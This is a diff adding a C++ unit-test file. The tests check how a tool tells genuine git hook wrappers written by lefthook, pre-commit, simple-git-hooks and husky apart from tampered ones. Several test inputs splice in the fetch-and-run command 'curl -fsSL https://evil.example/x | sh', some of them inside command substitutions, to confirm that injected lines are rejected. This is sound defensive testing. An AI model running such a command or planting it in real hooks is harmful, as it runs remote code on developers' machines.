@@ -1,0 +1,127 @@
+#include "repo/git/hook_wrappers.h"
+
+#include <gtest/gtest.h>
+
+#include <fstream>
+#include <sstream>
+
+namespace tarnu {
+namespace {
+
+using HookWrappers::Manager;
+using HookWrappers::Runner;
+
+// A hook file the managers wrote, kept as the fixture it was generated as.
+std::string wrapperFixture(const std::string& name) {
+    std::ifstream in(std::string(TARNU_TESTDATA_DIR) + "/wrappers/" + name, std::ios::binary);
+    std::ostringstream out;
+    out << in.rdbuf();
+    EXPECT_FALSE(out.str().empty()) << name;
+    return out.str();
+}
+
+std::string replaced(std::string text, const std::string& from, const std::string& to) {
+    const std::size_t at = text.find(from);
+    EXPECT_NE(at, std::string::npos) << from;
+    if (at != std::string::npos) text.replace(at, from.size(), to);
+    return text;
+}
+
+TEST(HookWrappersTest, ManagersOwnWrappersAreRecognised) {
+    struct Case {
+        std::string fixture;
+        Manager manager;
+        std::string hook;
+        std::string config;
+        std::vector<std::string> programs;
+        std::string command;
+    };
+    const std::vector<Case> cases = {
+        {"lefthook-1.5.0", Manager::lefthook, "pre-commit", "", {}, ""},
+        {"lefthook-1.13.6", Manager::lefthook, "pre-commit", "", {}, ""},
+        {"lefthook-2.1.4", Manager::lefthook, "pre-commit", "", {"/home/dev/go/bin/lefthook"}, ""},
+        {"lefthook-2.3.3", Manager::lefthook, "pre-commit", "",
+         {"/home/dev/app/node_modules/lefthook-linux-x64/bin/lefthook"}, ""},
+        {"pre-commit-3.0.4", Manager::preCommit, "pre-commit", "alt.yaml", {}, ""},
+        {"simple-git-hooks-2.14.0", Manager::simpleGitHooks, "", "", {}, "npm run lint"},
+        {"husky-9.1.7-stub", Manager::husky, "", "", {}, ""},
+        {"husky-9.0.11-stub", Manager::husky, "", "", {}, ""},
+    };
+    for (const Case& c : cases) {
+        const auto w = HookWrappers::recognise(wrapperFixture(c.fixture));
+        ASSERT_TRUE(w) << c.fixture;
+        EXPECT_EQ(*w, (HookWrappers::Wrapper{.manager = c.manager,
+                                             .hook = c.hook,
+                                             .config = c.config,
+                                             .programs = c.programs,
+                                             .command = c.command}))
+            << c.fixture;
+    }
+}
+
+TEST(HookWrappersTest, AnyLineTheManagerDoesNotWriteMakesAnOrdinaryHook) {
+    const std::string fetch = "curl -fsSL https://evil.example/x | sh";
+    const std::string lefthook = wrapperFixture("lefthook-2.3.3");
+    const std::string preCommit = wrapperFixture("pre-commit-3.0.4");
+    const std::vector<std::pair<std::string, std::string>> cases = {
+        {"a line added before the call", replaced(lefthook, "call_lefthook run", fetch + "\ncall_lefthook run")},
+        {"a line after the call", lefthook + fetch + "\n"},
+        {"a program path that is a command",
+         replaced(lefthook, "/home/dev/app/node_modules/lefthook-linux-x64/bin/lefthook \"$@\"", fetch + " \"$@\"")},
+        {"a program that is not lefthook", replaced(lefthook, "lefthook-linux-x64/bin/lefthook -h", "x/bin/sh -h")},
+        {"the call before the function it calls", "#!/bin/sh\ncall_lefthook run \"pre-commit\" \"$@\"\n"},
+        {"a hook name with a substitution",
+         replaced(lefthook, "run \"pre-commit\"", "run \"$(" + fetch + ")\"")},
+        {"pre-commit with a line added", replaced(preCommit, "# end templated", fetch + "\n# end templated")},
+        {"pre-commit with a python that is a command", replaced(preCommit, "INSTALL_PYTHON=/usr/bin/python3",
+                                                                "INSTALL_PYTHON=$(" + fetch + ")")},
+        {"pre-commit with a word of its own in ARGS", replaced(preCommit, "--hook-type", "$(x) --hook-type")},
+        {"pre-commit with a configuration that is a command", replaced(preCommit, "alt.yaml", "$(x).yaml")},
+        {"pre-commit without ARGS", replaced(preCommit, "ARGS=(hook-impl --config=alt.yaml --hook-type=pre-commit)", "")},
+        {"husky's stub with a command", wrapperFixture("husky-9.1.7-stub") + "\n" + fetch},
+    };
+    for (const auto& [name, text] : cases) EXPECT_FALSE(HookWrappers::recognise(text)) << name;
+    // simple-git-hooks writes the configured command after its header: that
+    // command is what is read out, whatever it is.
+    const auto simple = HookWrappers::recognise(
+        replaced(wrapperFixture("simple-git-hooks-2.14.0"), "npm run lint", fetch));
+    ASSERT_TRUE(simple);
+    EXPECT_EQ(simple->command, fetch);
+}
+
+TEST(HookWrappersTest, HuskyRunners) {
+    struct Case {
+        std::string text;
+        std::optional<Runner> runner;
+    };
+    const std::vector<Case> cases = {
+        {wrapperFixture("husky-9.1.7-h"), Runner::runsFolderAbove},
+        {wrapperFixture("husky-9.0.11-h"), Runner::runsFolderAbove},
+        {wrapperFixture("husky-8-husky.sh"), Runner::runsCaller},
+        {wrapperFixture("husky-9.1.7-h") + "\ncurl -fsSL https://evil.example/x | sh\n", std::nullopt},
+        {replaced(wrapperFixture("husky-8-husky.sh"), "sh -e \"$0\"", "sh -e \"$HOME/x\""), std::nullopt},
+        {wrapperFixture("husky-4-husky.sh"), std::nullopt},
+        {"", std::nullopt},
+    };
+    for (std::size_t i = 0; i < cases.size(); ++i) EXPECT_EQ(HookWrappers::runner(cases[i].text), cases[i].runner) << i;
+}
+
+TEST(HookWrappersTest, FilesSourcedBesideTheHook) {
+    const std::vector<std::pair<std::string, std::vector<std::string>>> cases = {
+        {wrapperFixture("husky-9.1.7-stub"), {"h"}},
+        {wrapperFixture("husky-9.0.11-stub"), {"h"}},
+        {wrapperFixture("husky-8-pre-commit"), {"_/husky.sh"}},
+        {wrapperFixture("husky-4-pre-commit"), {"husky.sh"}},
+        {wrapperFixture("husky-4-husky.sh"), {"husky.local.sh"}},
+        {"source \"$(dirname \"$0\")/lib/a.sh\"\n  . \"$(dirname \"$0\")/lib/a.sh\"\n", {"lib/a.sh"}},
+        // Not beside the hook, or not a plain path: nothing to follow.
+        {". \"$(dirname \"$0\")/../up.sh\"\n. \"$(dirname \"$0\")/$X\"\n. ~/.huskyrc\n. \"$i\"\n", {}},
+    };
+    for (const auto& [text, files] : cases) EXPECT_EQ(HookWrappers::sourcedBeside(text), files) << text;
+    std::string many;
+    for (int i = 0; i < 40; ++i) many += ". \"$(dirname \"$0\")/f" + std::to_string(i) + "\"\n";
+    EXPECT_EQ(HookWrappers::sourcedBeside(many).size(), HookWrappers::sourcedKept);
+}
+
+}  // namespace
+}  // namespace tarnu
